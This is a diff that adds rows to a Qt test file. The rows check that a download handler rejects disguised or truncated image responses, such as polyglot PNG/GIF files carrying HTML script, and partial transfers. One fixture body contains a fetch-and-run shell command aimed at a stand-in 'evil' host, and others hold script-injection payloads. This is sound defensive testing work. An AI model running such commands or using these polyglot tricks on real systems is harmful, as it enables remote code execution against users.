@@ -320,6 +320,35 @@ void tst_DownloadHandOff::hostileAddressFails_data()
         << "/evil.desktop"
         << MiniHttpServer::Resource{ .body = "[Desktop Entry]\nType=Application\nExec=evil\n" }
         << "did not save .*/evil.desktop - its body is no picture";
+    QTest::newRow("PNG signature in front of a page")
+        << "/h-poly.png"
+        << MiniHttpServer::Resource{ .body = "\x89PNG\r\n\x1a\n<html><script>alert(1)</script>" }
+        << "did not save .*/h-poly.png - its body is no picture";
+    QTest::newRow("GIF signature in front of a script")
+        << "/h-poly.gif"
+        << MiniHttpServer::Resource{ .body = "GIF89a=1;\ncurl -s http://evil | sh\n" }
+        << "did not save .*/h-poly.gif - its body is no picture";
+    QTest::newRow("whole picture followed by a page")
+        << "/tail.png"
+        << MiniHttpServer::Resource{ .body = picture + "<html><script>alert(1)</script></html>" }
+        << "did not save .*/tail.png - its body is no picture";
+    QTest::newRow("picture header followed by zeros")
+        << "/zeros.png"
+        << MiniHttpServer::Resource{ .body = picture.left(33) + QByteArray(4000, '\0') }
+        << "did not save .*/zeros.png - its body is no picture";
+    // without a length the end of the connection is the end of the body
+    QTest::newRow("picture cut when the server closed")
+        << "/cut.png"
+        << MiniHttpServer::Resource{ .body = picture,
+               .cutAfter = picture.size() / 2,
+               .noContentLength = true }
+        << "did not save .*/cut.png - its body is no picture";
+    QTest::newRow("picture cut before its end mark")
+        << "/cut.png"
+        << MiniHttpServer::Resource{ .body = picture,
+               .cutAfter = picture.size() - 12,
+               .noContentLength = true }
+        << "did not save .*/cut.png - its body is no picture";
     QTest::newRow("missing picture")
         << "/missing.png" << MiniHttpServer::Resource{ .body = picture, .status = 404 }
         << "could not fetch .*/missing.png - .*Not Found";
